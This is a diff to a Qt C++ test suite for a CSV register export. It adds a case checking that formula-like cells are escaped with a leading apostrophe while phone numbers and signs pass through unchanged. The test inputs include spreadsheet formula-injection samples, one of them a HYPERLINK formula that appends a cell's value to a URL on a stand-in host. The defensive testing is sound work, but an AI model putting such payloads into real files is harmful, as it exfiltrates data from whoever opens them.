@@ -83,6 +83,26 @@ private slots:
                        "2;Иванов И.И.;-;Nokia 3310;350000000000001;BL-5C;не вкл.;05.03.2009;150;;-;"
                        "\"ТА;АКБ\";;;\r\n");
 
+        // A cell a spreadsheet would compute or follow gets an apostrophe in front; a phone, a
+        // number and the marks "+" and "-" stay as they are.
+        QStringList formulas = ticket(QStringLiteral("1"), QStringLiteral("=1+1"));
+        formulas[2] = QStringLiteral("+7 912 345-67-89");
+        formulas[3] = QStringLiteral("-2+3");
+        formulas[4] = QStringLiteral("@SUM(1)");
+        formulas[5] = QStringLiteral("\tx");
+        formulas[6] = QStringLiteral("=HYPERLINK(\"http://x?\"&C2;\"Жми\")");
+        formulas[8] = QStringLiteral("-20");
+        formulas[9] = QStringLiteral("+");
+        formulas[11] = QStringLiteral("+(050) 12-34");
+        formulas[12] = QStringLiteral("\rx");
+        formulas[13] = QStringLiteral("+1+1");
+        formulas[14] = QStringLiteral("-");
+        QTest::newRow("cells a spreadsheet would compute") << registerOf({formulas}, 2)
+                                                           << kHead
+                + utf8("1;'=1+1;+7 912 345-67-89;'-2+3;'@SUM(1);'\tx;"
+                       "\"'=HYPERLINK(\"\"http://x?\"\"&C2;\"\"Жми\"\")\";05.03.2009;-20;+;-;"
+                       "+(050) 12-34;\"'\rx\";'+1+1;-\r\n");
+
         // Every byte of the code page, the unassigned 0x98 included, comes out as its
         // character in UTF-8.
         QByteArray record = recordbytes::record(ticket(QStringLiteral("9")), 10);
